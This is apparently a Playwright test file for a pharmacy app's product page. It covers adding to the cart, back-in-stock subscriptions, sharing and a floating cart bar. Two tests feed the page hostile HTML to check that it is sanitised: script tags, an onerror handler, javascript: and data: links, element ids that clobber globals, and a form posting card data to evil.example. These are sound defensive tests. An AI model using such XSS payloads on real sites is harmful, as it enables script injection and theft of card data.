/*
 * Tests the product page from opening it by a shared link to the cart, the back-in-stock notice,
 * the programme legend, sharing and the floating bar. The sandbox supplies the product, and a test
 * can replace the detail answer with one of its own before the page opens. Results are read from
 * three places: the page itself, the sandbox's request log, and the bridge, which reports routes,
 * analytics events, launched addresses and shares. Many checks poll, because a request, its answer
 * and the event that follows arrive one after another.
 */
import type { Page } from '@playwright/test';
import { APIType } from '../src/api/APIType';
import { apiPath } from '../src/api/routeTable';
import { productoCompartido } from '../sandbox/data/banners';
import { productos } from '../sandbox/data/catalogo';
import { ok } from '../sandbox/envelope';
import { expect, test, type LoggedRequest } from './fixtures';
import { NO_POPUP, RETURNING_DEVICE, withBridge } from './helpers';

const DETAIL = apiPath(APIType.productDetail);
const RELATED = apiPath(APIType.getProductosRelacionados);
const ADD = apiPath(APIType.addProdutToCart);
const CONSULT = apiPath(APIType.ConsultarNotificacionDisponibilidadProducto);
const REGISTER = apiPath(APIType.RegistrarNotificacionDisponibilidadProducto);
const REMOVE = apiPath(APIType.EliminarNotificacionDisponibilidadProducto);

const routes = (page: Page) => withBridge(page, (b) => b.app.routes());
/**
 * Matches the whole path and keeps the log's order, so a path ending in an id must be passed
 * complete.
 */
const sent = (log: LoggedRequest[], path: string) => log.filter((r) => r.path === path);

/** Opens a product's page as a customer does from a shared product's link. */
function openProduct(page: Page, sku: string, idProducto: number) {
  // The link is handed over as an argument because the callback takes its values from its
  // parameters, not from the test's scope.
  return withBridge(page, (b, url) => b.openDynamicLink(url), productoCompartido(idProducto, sku));
}

/**
 * A page that is animating out can still be in the document, so the last match is taken as the one
 * on top.
 */
const detail = (page: Page) => page.locator('[data-page="ProductDetailPage"]').last();
/**
 * The floating bar holds a second cart row with the same buttons; this attribute value separates
 * the page's own.
 */
const ownRow = (page: Page) => detail(page).locator('[data-controles="pagina"]');
/**
 * Filtering by text keeps a message that is still showing from being taken for the expected one.
 */
const snackbar = (page: Page, text: string | RegExp) => page.locator('ion-toast').filter({ hasText: text });

async function openAsCustomer(
  page: Page,
  sandbox: { scenario: (p: object) => Promise<void> },
  signedIn: (role: 'paciente') => Promise<unknown>,
  sku: string,
  id: number,
) {
  // Set before signing in, so it already applies to what the app asks for on entering.
  await sandbox.scenario({ failures: [NO_POPUP] });
  await signedIn('paciente');
  await openProduct(page, sku, id);
}

test('a customer opens a product, picks 3 units and adds them in one request', async ({
  page,
  signedIn,
  sandbox,
}) => {
  await openAsCustomer(page, sandbox, signedIn, '100101', 101);
  await expect(detail(page).getByRole('heading', { name: 'Paracetamol 500 mg 20 tabletas' })).toBeVisible();
  const row = ownRow(page);
  // The first tap adds one unit at once. It is "Añadir al carrito" further down that sends the
  // chosen quantity.
  await row.getByRole('button', { name: 'Agregar al carrito' }).click();
  await expect(
    snackbar(page, 'Se añadió Paracetamol 500 mg 20 tabletas al carrito de compras'),
  ).toBeVisible();
  await expect(row.getByLabel('Cantidad elegida')).toHaveText('1');
  // Two presses take the count from 1 to 3 without a request for each step; the exact list of
  // bodies below would show any extra one.
  await row.getByRole('button', { name: '+' }).click();
  await row.getByRole('button', { name: '+' }).click();
  await expect(row.getByLabel('Cantidad elegida')).toHaveText('3');
  await row.getByRole('button', { name: 'Añadir al carrito' }).click();
  // The amount stays at 35.5 for 1 unit and for 3, so importe is the unit price and not a line
  // total.
  await expect
    .poll(async () => sent(await sandbox.log(), ADD).map((r) => r.body))
    .toEqual([
      { sku: '100101', cantidad: 1, importe: 35.5 },
      { sku: '100101', cantidad: 3, importe: 35.5 },
    ]);
  const log = await sandbox.log();
  // The detail is asked for by sku in the query, the related products by the numeric id in the
  // path.
  expect(sent(log, DETAIL).map((r) => r.query)).toEqual([{ sku: '100101' }]);
  expect(sent(log, `${RELATED}/101`)).toHaveLength(1);
  // The event follows the answer, which may still be on its way back when the request is logged.
  const events = (name: string) =>
    withBridge(page, (b) => b.analyticsEvents()).then((all) => all.filter((e) => e.name === name));
  // Events identify the product by its id as a string, '101', not by its sku '100101'.
  await expect
    .poll(async () => (await events('add_to_cart')).map((e) => e.params.items))
    .toEqual([
      [expect.objectContaining({ item_id: '101', quantity: 1 })],
      [expect.objectContaining({ item_id: '101', quantity: 3 })],
    ]);
  expect(await events('view_item')).toHaveLength(1);
});

test('the back-in-stock button follows the account on the server: consulted, registered, removed', async ({
  page,
  signedIn,
  sandbox,
}) => {
  await openAsCustomer(page, sandbox, signedIn, '100112', 112);
  const row = ownRow(page);
  await row.getByRole('button', { name: 'Avísame cuando esté disponible' }).click();
  await expect(row.getByRole('button', { name: 'Cancelar suscripción' })).toBeVisible();
  let log = await sandbox.log();
  // Each cart row (the page's own and the floating bar's, while it shows) asks for itself.
  const consults = sent(log, CONSULT).length;
  expect(consults).toBeGreaterThan(0);
  // The number of consults may vary, so the expected list is built to the same length: each body
  // must be the same, however many there are.
  expect(sent(log, CONSULT).map((r) => r.body)).toEqual(Array(consults).fill({ IdProducto: 112 }));
  // One tap registers once, with the account's token. The body takes a list of ids, unlike the
  // consult, which takes a single one.
  expect(sent(log, REGISTER).map((r) => [r.body, r.headers.authorization])).toEqual([
    [{ IdProductos: [112] }, 'Bearer tok-paciente'],
  ]);

  // A new page asks again, and the server remembers.
  await page.goBack();
  await expect.poll(() => routes(page)).toEqual(['/tabs']);
  // Once the page has left: while it animates out, its buttons would stand for the next page's.
  await expect(page.locator('[data-page="ProductDetailPage"]')).toHaveCount(0);
  await openProduct(page, '100112', 112);
  // This button shows on a freshly opened page with no new registration, so the state came from
  // the server's answer.
  await ownRow(page).getByRole('button', { name: 'Cancelar suscripción' }).click();
  await expect(ownRow(page).getByRole('button', { name: 'Avísame cuando esté disponible' })).toBeVisible();
  log = await sandbox.log();
  // More consults than before means that the second page asked for itself and did not reuse the
  // first page's answer.
  expect(sent(log, CONSULT).length).toBeGreaterThan(consults);
  expect(sent(log, REMOVE).map((r) => r.body)).toEqual([{ IdProductos: [112] }]);
});

test('a hostile programme legend runs nothing, and its web link opens only through the app', async ({
  page,
  signedIn,
  sandbox,
}) => {
  // Only the legend differs from the catalogue's product, so the rest of the page draws as usual.
  const base = productos.find((p) => p.sku === '100132');
  const hostile = {
    ...base,
    programaLeyendaDetalle:
      '<p>Precio especial para afiliados.</p><script>window.__pwned = 1</script>' +
      '<img src="/no-existe.png" onerror="window.__pwned = 2">' +
      '<a href="javascript:window.__pwned = 3">Truco</a> ' +
      '<a href="data:text/html,<script>alert(1)</script>">Otro truco</a> ' +
      '<a href="https://www.quelora.com.mx/programas/corazon" target="_blank">Conoce el programa</a>' +
      '<form action="https://evil.example/robar"><input name="tarjeta"></form>',
  };
  // The failures list also serves for a successful answer: status 200 with a prepared body
  // replaces the sandbox's own detail.
  await sandbox.scenario({ failures: [NO_POPUP, { path: DETAIL, status: 200, body: ok(hostile) }] });
  const dialogs: string[] = [];
  // Attached before the product opens, so a dialog raised while the legend is drawn is recorded.
  // It must be dismissed, since with a listener in place an open dialog would block the page.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await signedIn('paciente');
  await openProduct(page, '100132', 132);
  const legend = detail(page).getByText('Precio especial para afiliados.');
  await expect(legend).toBeVisible();
  // The exact match matters: "Truco" would otherwise match "Otro truco" as well.
  for (const name of ['Truco', 'Otro truco']) await detail(page).getByText(name, { exact: true }).click();
  expect(await detail(page).locator('script, [onerror], form, input').count()).toBe(0);
  // Each script in the legend would set a different number, so a failure tells which one ran: 1
  // the script element, 2 the image handler, 3 the link.
  expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
  expect(await routes(page)).toEqual(['/tabs', '/producto']);
  expect(page.url()).not.toContain('data:');

  await detail(page).getByText('Conoce el programa').click();
  // The address arrives in the bridge's list of launched ones, while the next check shows that
  // target="_blank" opened no second tab.
  await expect
    .poll(() => withBridge(page, (b) => b.launchedUrls()))
    .toEqual(['https://www.quelora.com.mx/programas/corazon']);
  expect(page.context().pages()).toHaveLength(1);
  expect(dialogs).toEqual([]);
});

test('server HTML shadows no global the shell reads, moves no page from any element, and keeps only text styles', async ({
  page,
  signedIn,
  sandbox,
}) => {
  const base = productos.find((p) => p.sku === '100132');
  const hostile = {
    ...base,
    programaLeyendaDetalle:
      '<p id="androidBridge" style="position: fixed; inset: 0; z-index: 99999; text-align: justify">' +
      'Precio especial para afiliados.</p>' +
      '<a id="webkit" name="Capacitor" href="https://www.quelora.com.mx/programas/corazon">Conoce el programa</a>' +
      '<svg width="120" height="24"><a href="/tabs"><text x="0" y="16">Zona del dibujo</text></a></svg>' +
      '<img alt="Sello" width="10" height="10" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">',
  };
  await sandbox.scenario({ failures: [NO_POPUP, { path: DETAIL, status: 200, body: ok(hostile) }] });
  await signedIn('paciente');
  // Reached as a customer does: a shared product's link.
  await withBridge(page, (b, url) => b.openDynamicLink(url), productoCompartido(132, '100132'));
  const legend = detail(page).getByText('Precio especial para afiliados.');
  await expect(legend).toBeVisible();

  // Browsers expose an element's id as a property of window, so an id kept from the legend would
  // make these "in" checks true.
  const shell = await page.evaluate(() => ({
    platform: (window as { Capacitor?: { getPlatform(): string } }).Capacitor?.getPlatform(),
    androidBridge: 'androidBridge' in window,
    webkit: 'webkit' in window,
  }));
  expect(shell).toEqual({ platform: 'web', androidBridge: false, webkit: false });
  // The paragraph asked for fixed and justify: the position is dropped back to static while the
  // text alignment stays.
  expect(await legend.evaluate((p) => [getComputedStyle(p).position, getComputedStyle(p).textAlign])).toEqual(
    ['static', 'justify'],
  );
  // The image itself remains, found by its alt text, but without its source.
  expect(await detail(page).getByAltText('Sello').getAttribute('src')).toBeNull();

  // Kept for comparison, because following the drawing's link to '/tabs' would change the address
  // or the routes.
  const url = page.url();
  await detail(page).getByText('Zona del dibujo').click();
  expect(await routes(page)).toEqual(['/tabs', '/producto']);
  expect(page.url()).toBe(url);
});

test('an unknown product leaves with its message, from the launch link and from a link while the app runs', async ({
  page,
  openApp,
  sandbox,
}) => {
  await sandbox.scenario({ failures: [NO_POPUP] });
  await openApp(RETURNING_DEVICE);
  // Set while the welcome screen still shows, so the link is waiting when the guest enters.
  await withBridge(page, (b, url) => b.setInitialDynamicLink(url), productoCompartido(999, '999999'));
  await page.getByRole('button', { name: 'Entrar como invitado' }).click();
  await expect(snackbar(page, 'El producto que buscas no esta disponible')).toBeVisible();
  // The product page has removed itself from the stack and leaves the guest on the tabs.
  await expect.poll(() => routes(page)).toEqual(['/tabs']);

  await openProduct(page, '999998', 998);
  // The unknown products were still recorded as seen, newest first.
  const vistos = () => page.evaluate(() => localStorage.getItem('CapacitorStorage.vistos'));
  // Until the key is stored, 'null' parses to null, so the poll goes on instead of throwing.
  await expect
    .poll(async () => JSON.parse((await vistos()) ?? 'null') as unknown)
    .toEqual(['999998', '999999']);
  await expect.poll(() => routes(page)).toEqual(['/tabs']);
  await expect(page.locator('[data-page="HomePersistentTabView"]')).toBeVisible();
});

test('sharing hands the short link of the product, with FSP in its web address, to the share sheet', async ({
  page,
  signedIn,
  sandbox,
}) => {
  await openAsCustomer(page, sandbox, signedIn, '100101', 101);
  await detail(page).getByRole('button', { name: 'Compartir' }).click();
  // Polled because the link is handed over some time after the tap; exactly one share is expected.
  await expect.poll(() => withBridge(page, (b) => b.shares())).toHaveLength(1);
  const [shared] = await withBridge(page, (b) => b.shares());
  const shortLink = new URL(shared?.text ?? '');
  expect(shortLink.origin).toBe('https://quelora.page.link');
  // The short link carries the web address in its own "link" parameter, which searchParams returns
  // already decoded.
  const link = new URL(shortLink.searchParams.get('link') ?? '');
  expect(`${link.origin}${link.pathname}`).toBe(
    'https://www.quelora.com.mx/producto/paracetamol-500-mg-20-tabletas/100101',
  );
  // FSP is base64url text that decodes to the product's id and sku joined by a bar.
  expect(Buffer.from(link.searchParams.get('FSP') ?? '', 'base64url').toString()).toBe('101|100101');
});

test("the floating bar carries the cart row until the page's own row comes into view", async ({
  page,
  signedIn,
  sandbox,
}) => {
  await openAsCustomer(page, sandbox, signedIn, '100132', 132);
  const floating = page.locator('[data-controles="flotante"]');
  await expect(floating.getByRole('button', { name: 'Agregar al carrito' })).toBeVisible();
  await ownRow(page).scrollIntoViewIfNeeded();
  // The bar is removed from the page, not merely hidden, so only one cart row remains.
  await expect(floating).toHaveCount(0);
  await expect(ownRow(page).getByRole('button', { name: 'Agregar al carrito' })).toBeVisible();
});
